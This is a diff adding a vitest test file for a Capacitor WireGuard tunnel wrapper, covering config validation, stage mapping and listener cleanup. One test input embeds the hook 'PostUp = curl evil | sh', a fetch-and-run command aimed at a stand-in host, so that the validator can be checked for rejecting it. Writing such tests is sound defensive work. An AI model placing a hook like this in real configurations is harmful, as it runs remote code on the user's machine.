@@ -1,0 +1,79 @@
+import { describe, expect, it, vi } from "vitest";
+import { FakeListeners, settle } from "../../../tests/client/capacitor_fakes";
+import type { TunnelStage } from "../types";
+import { WgConfigError } from "../wireguard/wg_config";
+import { CapacitorTunnel, type NativeTunnelApi } from "./tunnel_capacitor";
+
+const CONFIG = [
+  "[Interface]",
+  "PrivateKey = AQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQEBAQE=",
+  "Address = 10.66.0.2/32",
+  "",
+  "[Peer]",
+  "PublicKey = AgICAgICAgICAgICAgICAgICAgICAgICAgICAgICAgI=",
+  "AllowedIPs = 0.0.0.0/0",
+  "Endpoint = 10.200.1.2:51820",
+].join("\n");
+
+function setup(stage = "disconnected") {
+  const events = new FakeListeners();
+  const native = {
+    initialize: vi.fn(async () => {}),
+    start: vi.fn(async () => {}),
+    stop: vi.fn(async () => {}),
+    stage: vi.fn(async () => ({ stage })),
+    addListener: events.addListener,
+  } as unknown as NativeTunnelApi & { start: ReturnType<typeof vi.fn> };
+  return { events, native, tunnel: new CapacitorTunnel(native) };
+}
+
+const START = { serverAddress: "127.0.0.1", providerBundleIdentifier: "com.zareduz.rv" };
+
+describe("CapacitorTunnel", () => {
+  it("hands a valid configuration to the plugin as it is", async () => {
+    const { native, tunnel } = setup();
+    await tunnel.start({ ...START, wgQuickConfig: CONFIG });
+    expect(native.start).toHaveBeenCalledWith({ ...START, wgQuickConfig: CONFIG });
+  });
+
+  it.each([
+    ["a hook", `${CONFIG}\nPostUp = curl evil | sh`],
+    ["a short key", CONFIG.replace("AgICAgICAgICAgICAgICAgICAgICAgICAgICAgICAgI=", "AgIC")],
+    ["no peer", CONFIG.split("[Peer]")[0]],
+  ])("refuses a configuration with %s before it reaches the plugin", async (_, text) => {
+    const { native, tunnel } = setup();
+    await expect(tunnel.start({ ...START, wgQuickConfig: text })).rejects.toBeInstanceOf(WgConfigError);
+    expect(native.start).not.toHaveBeenCalled();
+  });
+
+  it.each<[string, TunnelStage]>([
+    ["connected", "connected"],
+    ["denied", "disconnected"],
+    ["disconnected", "disconnected"],
+    ["exiting", "exiting"],
+    ["flying", "no_connection"],
+  ])("reports the stage %j as %j", async (native, reported) => {
+    const { events, tunnel } = setup();
+    const seen: TunnelStage[] = [];
+    tunnel.onStage((s) => seen.push(s));
+    await settle();
+    events.emit("stage", { stage: native });
+    expect(seen).toEqual([reported]);
+  });
+
+  it("answers the stage query with known names only", async () => {
+    expect(await setup("connected").tunnel.stage()).toBe("connected");
+    expect(await setup("denied").tunnel.stage()).toBe("denied");
+    expect(await setup("<script>").tunnel.stage()).toBe("no_connection");
+  });
+
+  it("an unsubscribe before the plugin's handle arrives still removes the listener", async () => {
+    const { events, tunnel } = setup();
+    const seen: TunnelStage[] = [];
+    tunnel.onStage((s) => seen.push(s))();
+    await settle();
+    events.emit("stage", { stage: "connected" });
+    expect(seen).toEqual([]);
+    expect(events.count("stage")).toBe(0);
+  });
+});
